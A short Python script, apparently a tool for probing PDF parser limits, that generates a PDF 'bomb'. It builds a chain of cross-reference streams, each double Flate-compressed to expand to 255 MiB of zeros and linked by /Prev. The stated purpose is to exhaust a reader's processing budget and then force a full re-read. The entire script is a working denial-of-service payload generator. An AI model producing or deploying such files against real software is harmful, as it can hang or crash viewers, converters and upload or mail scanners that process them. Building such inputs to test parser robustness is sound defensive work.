#!/usr/bin/env python3
"""Writes a one-page PDF whose cross-reference data are a chain of N
cross-reference streams (/Prev from each to the one before), each passing
through two Flate filters to 255 MiB: rows for the page's objects, then
zeros. The chain as loaded spends the document's work after a few streams,
and the rebuild that follows reads the whole chain again.

Usage: make_xref_chain_bomb.py N OUT
"""
import sys
import zlib

DECODED = 255 << 20


def build(streams, path):
    out = bytearray(b"%PDF-1.7\n%\xe2\xe3\xcf\xd3\n")
    offsets = {}

    def plain(num, body):
        offsets[num] = len(out)
        out.extend(b"%d 0 obj\n" % num + body + b"\nendobj\n")

    content = b"BT /F1 12 Tf 72 700 Td (cell) Tj ET 50 650 m 300 650 l S"
    plain(1, b"<< /Type /Catalog /Pages 2 0 R >>")
    plain(2, b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>")
    plain(3, b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R"
             b" /Resources << /Font << /F1 5 0 R >> >> >>")
    offsets[4] = len(out)
    out.extend(b"4 0 obj\n<< /Length %d >>\nstream\n" % len(content) + content + b"\nendstream\nendobj\n")
    plain(5, b"<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>")
    rows = bytearray(bytes([0]) + (0).to_bytes(4, "big") + (65535).to_bytes(2, "big"))
    for num in range(1, 6):
        rows += bytes([1]) + offsets[num].to_bytes(4, "big") + (0).to_bytes(2, "big")
    # Deflated by pieces: the zeros are never held whole.
    inner = zlib.compressobj(9)
    once = inner.compress(bytes(rows))
    zeros = bytes(1 << 20)
    left = DECODED - len(rows)
    while left > 0:
        once += inner.compress(zeros[:min(left, len(zeros))])
        left -= min(left, len(zeros))
    once += inner.flush()
    data = zlib.compress(once, 9)
    previous = None
    for i in range(streams):
        at = len(out)
        prev = b" /Prev %d" % previous if previous is not None else b""
        out.extend(b"%d 0 obj\n<< /Type /XRef /Size 6 /W [1 4 2] /Root 1 0 R%s"
                   b" /Filter [/FlateDecode /FlateDecode] /Length %d >>\nstream\n" % (6 + i, prev, len(data))
                   + data + b"\nendstream\nendobj\n")
        previous = at
    out.extend(b"startxref\n%d\n%%%%EOF\n" % previous)
    with open(path, "wb") as f:
        f.write(out)


if __name__ == "__main__":
    build(int(sys.argv[1]), sys.argv[2])
